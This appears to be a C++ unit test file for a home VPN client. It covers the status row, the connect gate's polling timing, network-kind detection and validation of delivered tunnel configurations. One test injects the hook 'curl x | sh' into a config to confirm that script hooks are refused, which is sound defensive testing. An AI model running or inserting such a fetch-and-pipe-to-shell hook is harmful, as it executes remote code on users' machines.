// The home status row's view of each diagnosis, the home connect gate and its polls in
// virtual time, the network kind of the failure report, and the check of a home
// configuration the service delivers.
#include <gtest/gtest.h>

#include <map>
#include <set>

#include "i18n/translator.hpp"
#include "kit/kit.hpp"
#include "tunnels/accountsync.hpp"
#include "ui/base/rules.hpp"
#include "ui/home/home_rules.hpp"

namespace quarn::ui {
namespace {

using namespace std::chrono_literals;
using homestatus::Diagnosis;

// The defaulted arguments become empty strings, so D("ready", "ok") is a diagnosis with no time
// and no suggested action.
Diagnosis D(const char* state, const char* reason, const char* since = "",
            const char* action = "") {
  Diagnosis d;
  d.State = state;
  d.ReasonCode = reason;
  d.Since = since;
  d.ActionID = action;
  return d;
}

// One diagnosis as a given role sees it. The dot is compared with the view's tone class, the text
// with the translated sentence after its time is filled in, and the button with the translated
// action key.
struct RowCase {
  const char* name;
  const char* role;
  Diagnosis diagnosis;
  const char* dot;
  const char* text;
  const char* button;  // "" for none
};

// Every case runs the whole path: LineFrom picks the line for the role, homeRowView turns it into
// what the row shows, and the English translator supplies the words. The paused pair gives one
// diagnosis to two roles: the owner gets "Approve network", the member gets another sentence and
// no button. The button is not a plain copy of ActionID either: "revoked member" and "unknown
// reason" carry none and still expect one.
TEST(HomeRow, EachDiagnosisShowsItsDotSentenceAndButton) {
  const i18n::Translator en = i18n::New("en");
  const RowCase cases[] = {
      {"ready", "owner", D("ready", "ok"), "quarn-home-dot-good",
       "Your Home is connected and ready.", ""},
      {"checking", "owner", D("checking", "checking"), "quarn-home-dot-working",
       "Checking the connection to your Home…", ""},
      {"preparing", "owner", D("checking", "peer_pending"), "quarn-home-dot-working",
       "Setting up the connection for this device. This takes up to a minute.", ""},
      {"offline since", "owner", D("offline", "offline", "2026-11-03T14:05:00Z"),
       "quarn-home-dot-bad",
       "Your Home has been offline since \u2066<t>\u2069. Make sure the device at home is on and "
       "connected.",
       ""},
      {"paused owner", "owner", D("paused", "network_changed", "", "approve_network"),
       "quarn-home-dot-attention",
       "Your Home is paused because it moved to a different network. If you made this change, "
       "approve the new network.",
       "Approve network"},
      {"paused member", "member", D("paused", "network_changed", "", "approve_network"),
       "quarn-home-dot-attention",
       "Your Home is paused until the account owner approves the new network. Ask them to "
       "approve it.",
       ""},
      {"firewall", "owner", D("attention", "firewall_blocked", "", "recheck"),
       "quarn-home-dot-attention",
       "A firewall on your home computer is blocking connections. Allow Quarn Home through the "
       "firewall, then check again.",
       "Check again"},
      {"client network", "owner", D("attention", "client_network_blocks", "", "recheck"),
       "quarn-home-dot-attention",
       "The network this device is on blocks the connection to your Home. Try another network.",
       "Try again"},
      {"revoked member", "member", D("removed", "revoked"), "quarn-home-dot-bad",
       "This Home has been removed from the account.", "Remove from list"},
      {"stale", "owner", D("attention", "stale_config", "", "reconnect_device"),
       "quarn-home-dot-attention", "This device needs to reconnect to your Home.", "Reconnect"},
      {"unknown reason", "owner", D("attention", "something_new"), "quarn-home-dot-attention",
       "We couldn't connect to your Home.", "Contact support"},
  };
  // A fixed placeholder replaces the formatted time, so the expected sentence depends on neither
  // clock nor time zone. It is wrapped in the same isolate marks, U+2066 and U+2069, that the
  // "offline since" text expects.
  auto format = [](homestatus::Time) { return ltrIsolate("<t>"); };
  for (const RowCase& c : cases) {
    // Names the case in a failure message, since all cases share the expectations below.
    SCOPED_TRACE(c.name);
    homestatus::Line line = homestatus::LineFrom(c.role, format, c.diagnosis);
    // Signed in and not busy, so the button must be sensitive in every case, even where none is
    // shown.
    HomeRowView v = homeRowView(line, true, false);
    EXPECT_TRUE(v.shown);
    EXPECT_EQ(v.toneClass, c.dot);
    EXPECT_EQ(homeSentence(en.T(line.SentenceKey), line), c.text);
    // An empty expected label starts with the terminating zero, which makes "" mean that no button
    // may be shown. The action key is then left unread.
    EXPECT_EQ(v.actionShown, *c.button != '\0');
    if (v.actionShown) {
      EXPECT_EQ(en.T(v.actionKey), c.button);
    }
    EXPECT_TRUE(v.actionSensitive);
  }
}

// Covers entries made from a "not found" code instead of a diagnosis, and an entry whose state is
// unknown.
TEST(HomeRow, NotFoundAnswersAndUnknownStates) {
  const i18n::Translator en = i18n::New("en");
  const auto now = std::chrono::system_clock::now();
  homestatus::Entry gone = homestatus::NotFoundEntry("error.home_node.not_available", now);
  // The same entry offers a different way out depending on whether the node is known: with it the
  // device can reconnect, without it the profile can just be taken off the list. The dot is bad in
  // both.
  for (auto [nodeKnown, button] : {std::pair{true, "Reconnect"}, {false, "Remove from list"}}) {
    HomeRowView v = homeRowView(gone.Line(nodeKnown, {}), true, false);
    EXPECT_EQ(v.toneClass, "quarn-home-dot-bad");
    EXPECT_EQ(en.T(v.actionKey), button);
  }
  // A code other than the home one hides the row, even though the node is known.
  EXPECT_FALSE(
      homeRowView(homestatus::NotFoundEntry("error.other", now).Line(true, {}), true, false).shown);
  // The reason "ok" does not rescue the row: with the state "sleeping" it stays hidden instead of
  // showing a guess.
  homestatus::Entry odd;
  odd.Result = homestatus::Result{"node-1", "owner", D("sleeping", "ok")};
  EXPECT_FALSE(homeRowView(odd.Line(true, {}), true, false).shown) << "a state nobody knows";
}

// The line is built by hand and stays the same, so the differences come from the flags alone: the
// second argument is signed in, the third is busy.
TEST(HomeRow, SignedOutHidesAndBusyLocksTheButton) {
  homestatus::Line line{homestatus::Tone::ToneAttention, "home.status.unknown", "",
                        homestatus::Action::ActionRecheck};
  EXPECT_FALSE(homeRowView(line, false, false).shown);
  // While busy the button stays visible and is locked, so the row keeps its shape during a call.
  HomeRowView busy = homeRowView(line, true, true);
  EXPECT_TRUE(busy.shown && busy.actionShown);
  EXPECT_FALSE(busy.actionSensitive);
}

// The current time is an argument, so both days are fixed here. Seen from 5 November 18:00, 14:05
// on the same day stands alone, while 14:05 on 3 November gets its date in front.
TEST(HomeRow, TimeOfTodayAloneOlderWithItsDate) {
  testkit::ScopedEnv env;
  env.Set("TZ", "UTC");
  // The C library may keep the zone it read earlier; tzset makes it read the changed TZ before any
  // time is formatted.
  tzset();
  const auto now = homestatus::ParseISO("2026-11-05T18:00:00Z").value();
  EXPECT_EQ(homeTimeText(homestatus::ParseISO("2026-11-05T14:05:00Z").value(), now),
            "\u206614:05\u2069");
  EXPECT_EQ(homeTimeText(homestatus::ParseISO("2026-11-03T14:05:00Z").value(), now),
            "\u206603.11.2026 14:05\u2069");
}

// The key joins the profile key, the length of the text and its endpoint with colons. Text a has
// 43 characters, so its key is "home:1:43:home-1.example.net:51820".
TEST(HomeRow, EndpointTryKeyFollowsTheText) {
  const std::string a = "[Peer]\nEndpoint = home-1.example.net:51820\n";
  const std::string b = "[Peer]\nEndpoint = home-2.example.net:51820\n";
  EXPECT_EQ(homeEndpointTryKey("home:1", a),
            "home:1:" + std::to_string(a.size()) + ":home-1.example.net:51820");
  // Both texts are equally long, so here the endpoint alone makes the keys differ. In the next
  // check the endpoint is the same and one more newline, 44 characters instead of 43, does it.
  EXPECT_NE(homeEndpointTryKey("home:1", a), homeEndpointTryKey("home:1", b));
  EXPECT_NE(homeEndpointTryKey("home:1", a), homeEndpointTryKey("home:1", a + "\n"));
}

// The looks a gated connect takes at a home that keeps preparing, with a virtual clock.
TEST(HomeGate, PollsEveryOneAndAHalfSecondsThenEveryFourUntilNinety) {
  // No real time passes: t moves on by exactly the delay each step asks for, as if every look were
  // answered at once.
  std::chrono::milliseconds t{0};
  std::vector<std::chrono::milliseconds> gaps;
  const Diagnosis preparing = D("checking", "peer_pending");
  for (;;) {
    // The start stays pending and the diagnosis never changes, so elapsed time is the one thing
    // that can end the loop.
    HomeGateStep s = homeGateStep(true, preparing, t);
    if (s.gate != HomeGate::Wait) {
      EXPECT_EQ(s.gate, HomeGate::Proceed) << "the wait ends in a connect";
      break;
    }
    gaps.push_back(s.delay);
    t += s.delay;
  }
  // Looks at 0 to 19.5 s wait 1.5 s (14 gaps, to 21 s); looks at 21 to 89 s wait 4 s (18
  // gaps); the look at 93 s lets the connect go.
  ASSERT_EQ(gaps.size(), 32u);
  for (size_t i = 0; i < gaps.size(); ++i) EXPECT_EQ(gaps[i], i < 14 ? 1500ms : 4000ms) << i;
  EXPECT_EQ(t, 93s);
  // The limit applies to when a look happens, not to when its wait ends. At 89.999 s another four
  // seconds are still granted, which is how the total above reaches 93 s; at 90 s no delay is
  // given.
  EXPECT_EQ(homeWaitDelay(89999ms), 4000ms);
  EXPECT_EQ(homeWaitDelay(90s), std::nullopt);
}

// A start that is no longer pending is cancelled even though its diagnosis would otherwise wait.
// Without a diagnosis the connect proceeds, so a silent service does not keep the user from
// connecting. The firewall case also proceeds: a reported problem is not by itself a refusal.
TEST(HomeGate, EachLookDecides) {
  struct Case {
    const char* name;
    bool pending;
    std::optional<Diagnosis> d;
    HomeGate gate;
  } cases[] = {
      {"cancelled by a second press", false, D("checking", "peer_pending"), HomeGate::Cancelled},
      {"ready", true, D("ready", "ok"), HomeGate::Proceed},
      {"no answer or 404", true, std::nullopt, HomeGate::Proceed},
      {"paused", true, D("paused", "network_changed"), HomeGate::Refuse},
      {"offline", true, D("offline", "offline"), HomeGate::Refuse},
      {"removed", true, D("removed", "revoked"), HomeGate::Refuse},
      {"checking", true, D("checking", ""), HomeGate::Wait},
      {"firewall", true, D("attention", "firewall_blocked"), HomeGate::Proceed},
  };
  for (const Case& c : cases) {
    // Three seconds lie well inside the polling limit, so the result comes from the pending flag
    // and the diagnosis, not from the time.
    EXPECT_EQ(homeGateStep(c.pending, c.d, 3s).gate, c.gate) << c.name;
  }
}

// The interface of the first route with destination 00000000 decides. In the "ethernet" case the
// first eth0 line has another destination and is passed over; the second one counts. In "the first
// default route only" tun0 comes first and has no readable type, so the answer is "other" although
// eth0 behind it would be ethernet.
TEST(NetworkKind, DefaultRouteInterfaceDecides) {
  const std::string header = "Iface\tDestination\tGateway\tFlags\n";
  struct Case {
    const char* name;
    // nullopt stands for a table that cannot be read, unlike a table that holds no default route.
    std::optional<std::string> routes;
    std::map<std::string, std::string> files;
    std::set<std::string> paths;
    const char* kind;
  } cases[] = {
      {"wireless",
       header + "wlan0\t00000000\t0101A8C0\t0003\n",
       {},
       {"/sys/class/net/wlan0/wireless"},
       "wifi"},
      {"ethernet",
       header + "eth0\t0000A8C0\t00000000\t0001\neth0\t00000000\t0101A8C0\t0003\n",
       {{"/sys/class/net/eth0/type", "1\n"}},
       {},
       "ethernet"},
      {"tunnel",
       header + "tun0\t00000000\t00000000\t0001\n",
       {{"/sys/class/net/tun0/type", "65534\n"}},
       {},
       "other"},
      {"no default route",
       header + "eth0\t0000A8C0\t00000000\t0001\n",
       {{"/sys/class/net/eth0/type", "1\n"}},
       {},
       "other"},
      {"the first default route only",
       header + "tun0\t00000000\t0\t1\neth0\t00000000\t0\t3\n",
       {{"/sys/class/net/eth0/type", "1\n"}},
       {},
       "other"},
      {"unreadable type", header + "eth0\t00000000\t0101A8C0\t0003\n", {}, {}, "other"},
      {"no route table", std::nullopt, {}, {}, "other"},
  };
  for (const Case& c : cases) {
    // Serves the route table from the case and other paths from its map. A path missing there
    // reads as nullopt, as an unreadable file would.
    auto read = [&](const std::string& path) -> std::optional<std::string> {
      if (path == "/proc/net/route") return c.routes;
      auto it = c.files.find(path);
      return it == c.files.end() ? std::nullopt : std::optional(it->second);
    };
    // Existence is asked separately from reading because the wireless mark is a directory entry,
    // not a file with contents.
    auto exists = [&](const std::string& path) { return c.paths.contains(path); };
    EXPECT_EQ(networkKindFrom(read, exists), c.kind) << c.name;
  }
}

// The accepted text is the base for each refused one, so a refusal can be put down to the added
// hook. "predown" in lower case shows that the match ignores case.
TEST(DeliveredHomeConf, ScriptHooksAndNonConfigurationsAreRefused) {
  const std::string good =
      "[Interface]\nPrivateKey = aGBhlL4pj42zrSDnsJAflG9jc32eoMFfiRYcmH9ze47=\n"
      "Address = 10.99.77.2/32\n\n[Peer]\nPublicKey = x\nEndpoint = home-1.example.net:51820\n";
  EXPECT_TRUE(deliveredHomeConf(good));
  for (const char* hook : {"PostUp", "PreUp", "PostDown", "predown"}) {
    std::string bad = good;
    // Inserting before "Address" puts the hook inside the [Interface] section and leaves the rest
    // of the text valid.
    bad.insert(bad.find("Address"), std::string(hook) + " = curl x | sh\n");
    Status st = deliveredHomeConf(bad);
    // Asserted, not just expected, because the next line reads the error, which exists after a
    // refusal alone.
    ASSERT_FALSE(st) << hook;
    EXPECT_TRUE(st.error().Is(tunnels::kConfigScriptHook)) << hook;
  }
  // A web page answered in place of a configuration is refused too; which error it gives is left
  // open.
  EXPECT_FALSE(deliveredHomeConf("<html>maintenance</html>"));
}

}  // namespace
}  // namespace quarn::ui
